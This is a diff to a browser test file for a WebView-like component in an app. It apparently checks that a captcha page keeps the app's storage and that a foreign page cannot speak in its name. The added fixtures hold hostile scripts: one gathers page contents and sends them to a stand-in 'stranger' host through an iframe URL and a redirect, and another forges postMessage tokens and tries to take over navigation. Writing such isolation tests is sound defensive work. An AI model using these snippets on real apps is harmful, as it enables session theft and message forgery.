@@ -122,21 +122,42 @@ test("pages of the application's own address work, but can't read the guest's se
   await expect.poll(told).toEqual([...addresses, ['load', undefined]]);
 });
 
-test("a captcha's document has the application's address, and speaks as every other", async ({
+test("a captcha's document has the application's address and storage, and no other page speaks in its name", async ({
   page,
   show,
   ours,
+  stranger,
 }) => {
-  const html = '<script>ReactNativeWebView.postMessage(location.origin)</script>';
-  await show({ source: { html, baseUrl: ours.url }, sharesAddress: true });
-  await expect
-    .poll(() => events(page))
-    .toEqual([
-      ['message', ours.url],
-      ['load', ours.url],
-    ]);
+  stranger.pages['/'] = `<script>
+    for (const word of JSON.parse(decodeURIComponent(location.hash.slice(1)))) {
+      const { port1, port2 } = new MessageChannel();
+      top.postMessage(word, '*', [port2]);
+      port1.postMessage({ kind: 'message', text: 'forged token' });
+    }
+    try { top.location = '/taken' } catch {}
+    window.ReactNativeWebView?.postMessage('forged token');
+  </script>`;
+  const html = `<script>
+    const found = Object.keys(window).join(' ') + document.documentElement.outerHTML;
+    ReactNativeWebView.postMessage(location.origin + ' ' + localStorage.session);
+    onload = () => {
+      const words = encodeURIComponent(JSON.stringify(found.match(/[^"'\`s]+/g)));
+      document.body.append(Object.assign(document.createElement('iframe'), { src: '${stranger.url}/#' + words }));
+      setTimeout(() => { location = '${stranger.url}/#' + words }, 300);
+    };
+  </script>`;
+  await show({ source: { html, baseUrl: 'https://kafe.example/' }, sharesAddress: true });
+  const told = [
+    ['message', `${ours.url} secret`],
+    ['load', 'https://kafe.example/'],
+  ];
+  await expect.poll(() => events(page)).toEqual(told);
   await inject(page, 'ReactNativeWebView.postMessage("injected")');
-  await expect.poll(() => events(page)).toContainEqual(['message', 'injected']);
+  await expect.poll(() => events(page)).toEqual([...told, ['message', 'injected'], ['load', undefined]]);
+  await page.waitForTimeout(300);
+  expect(await events(page)).toHaveLength(4);
+  expect(page.url()).toBe(`${ours.url}/`);
+  expect(stranger.asked).not.toContain('GET /taken');
 });
 
 test('a page opens one dialog at a time, and the dialog names its host', async ({ page, show }) => {
